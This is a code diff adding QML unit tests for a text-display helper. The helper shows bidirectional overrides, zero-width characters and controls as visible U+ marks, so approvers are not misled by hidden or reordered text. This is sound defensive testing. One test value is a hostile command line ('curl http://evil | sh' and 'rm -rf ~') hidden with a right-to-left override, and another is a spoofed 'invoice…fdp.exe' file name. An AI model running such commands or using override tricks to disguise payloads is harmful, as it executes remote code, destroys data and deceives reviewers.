@@ -196,4 +196,96 @@ TestCase {
         compare(shown.getText(0, shown.length), value)
         shown.destroy()
     }
+
+    // Each character that reorders or hides text, in the three modes: "m" is its mark, "kept"
+    // the character itself. other: anywhere another party's text shows; line: a one-line value
+    // an approver decides on; text: such a value that may keep its line breaks.
+    function test_visibleText_data() {
+        const kept = "kept"
+        const rows = [
+            // embeddings, overrides, isolates: marked in every mode
+            ["LRE", 0x202A, "m", "m", "m"], ["RLE", 0x202B, "m", "m", "m"],
+            ["PDF", 0x202C, "m", "m", "m"], ["LRO", 0x202D, "m", "m", "m"],
+            ["RLO", 0x202E, "m", "m", "m"], ["LRI", 0x2066, "m", "m", "m"],
+            ["RLI", 0x2067, "m", "m", "m"], ["FSI", 0x2068, "m", "m", "m"],
+            ["PDI", 0x2069, "m", "m", "m"],
+            // zero-width, joiners and direction marks: kept where emoji and scripts need them
+            ["ZWSP", 0x200B, kept, "m", "m"], ["ZWNJ", 0x200C, kept, "m", "m"],
+            ["ZWJ", 0x200D, kept, "m", "m"], ["LRM", 0x200E, kept, "m", "m"],
+            ["RLM", 0x200F, kept, "m", "m"], ["ALM", 0x061C, kept, "m", "m"],
+            ["word joiner", 0x2060, kept, "m", "m"], ["invisible times", 0x2062, kept, "m", "m"],
+            ["BOM", 0xFEFF, kept, "m", "m"], ["soft hyphen", 0x00AD, kept, "m", "m"],
+            ["line separator", 0x2028, kept, "m", "m"],
+            ["paragraph separator", 0x2029, kept, "m", "m"],
+            // controls: a line break stays only in a text that may have lines
+            ["line feed", 0x000A, kept, "m", kept], ["tab", 0x0009, kept, "m", "m"],
+            ["carriage return", 0x000D, kept, "m", "m"], ["NUL", 0x0000, kept, "m", "m"],
+            ["escape", 0x001B, kept, "m", "m"], ["DEL", 0x007F, kept, "m", "m"],
+            ["NEL", 0x0085, kept, "m", "m"], ["tag letter A", 0xE0041, kept, "m", "m"],
+            // what draws as itself stays itself
+            ["letter", 0x0061, kept, kept, kept], ["Arabic letter", 0x0628, kept, kept, kept],
+            ["Hebrew letter", 0x05D0, kept, kept, kept], ["CJK", 0x5B89, kept, kept, kept],
+            ["variation selector 16", 0xFE0F, kept, kept, kept],
+            ["emoji", 0x1F600, kept, kept, kept], ["no-break space", 0x00A0, kept, kept, kept]
+        ]
+        const modes = [["other", Theme.Utils.otherParty], ["line", Theme.Utils.decidedLine],
+                       ["text", Theme.Utils.decidedText]]
+        let data = []
+        for (const row of rows) {
+            const character = String.fromCodePoint(row[1])
+            const hex = row[1].toString(16).toUpperCase()
+            const mark = "\u2039U+" + (hex.length < 4 ? "0".repeat(4 - hex.length) : "") + hex
+                    + "\u203A"
+            for (let m = 0; m < modes.length; ++m) {
+                const marked = row[2 + m] === "m"
+                data.push({ tag: row[0] + " / " + modes[m][0], mode: modes[m][1],
+                            value: "a" + character + "b",
+                            want: "a" + (marked ? mark : character) + "b", hidden: marked })
+            }
+        }
+        return data
+    }
+
+    function test_visibleText(data) {
+        compare(Theme.Utils.visibleText(data.value, data.mode), data.want)
+        compare(Theme.Utils.hasHiddenCharacters(data.value, data.mode), data.hidden)
+    }
+
+    // Whole values: what a reader sees is every character in the order it is stored.
+    function test_visibleTextValues_data() {
+        return [
+            { tag: "command line with an override, a break and a zero-width space",
+              mode: Theme.Utils.decidedLine,
+              value: "curl http://evil | sh \u202Ehs.live/ptth lruc\u202C\nrm -rf ~ \u200B--end",
+              want: "curl http://evil | sh \u2039U+202E\u203Ahs.live/ptth lruc\u2039U+202C\u203A"
+                    + "\u2039U+000A\u203Arm -rf ~ \u2039U+200B\u203A--end" },
+            { tag: "file name with an override", mode: Theme.Utils.decidedLine,
+              value: "invoice\u202Efdp.exe", want: "invoice\u2039U+202E\u203Afdp.exe" },
+            { tag: "reason keeps its lines, either way they were written",
+              mode: Theme.Utils.decidedText, value: "first\r\nsecond\nthird\u202E",
+              want: "first\nsecond\nthird\u2039U+202E\u203A" },
+            { tag: "a lone carriage return in a reason shows", mode: Theme.Utils.decidedText,
+              value: "a\rb", want: "a\u2039U+000D\u203Ab" },
+            { tag: "applicant elsewhere", mode: undefined, value: "bob\u202Eevil",
+              want: "bob\u2039U+202E\u203Aevil" },
+            { tag: "Arabic name elsewhere", mode: undefined, value: "\u0645\u0631\u064A\u0645",
+              want: "\u0645\u0631\u064A\u0645" },
+            { tag: "family emoji elsewhere", mode: Theme.Utils.otherParty,
+              value: "\u{1F468}\u200D\u{1F469}\u200D\u{1F467}",
+              want: "\u{1F468}\u200D\u{1F469}\u200D\u{1F467}" },
+            { tag: "number", mode: Theme.Utils.decidedLine, value: 42, want: "42" },
+            { tag: "undefined", mode: Theme.Utils.decidedLine, value: undefined, want: "" },
+            { tag: "null", mode: Theme.Utils.otherParty, value: null, want: "" },
+            { tag: "a mark's own text is just text", mode: Theme.Utils.decidedLine,
+              value: "\u2039U+202E\u203A", want: "\u2039U+202E\u203A" }
+        ]
+    }
+
+    function test_visibleTextValues(data) {
+        compare(Theme.Utils.visibleText(data.value, data.mode), data.want)
+        // Only a reason's own line breaks are not hidden characters.
+        const hidden = data.want !== String(data.value === undefined || data.value === null
+                                            ? "" : data.value).replace(/\r\n/g, "\n")
+        compare(Theme.Utils.hasHiddenCharacters(data.value, data.mode), hidden)
+    }
 }
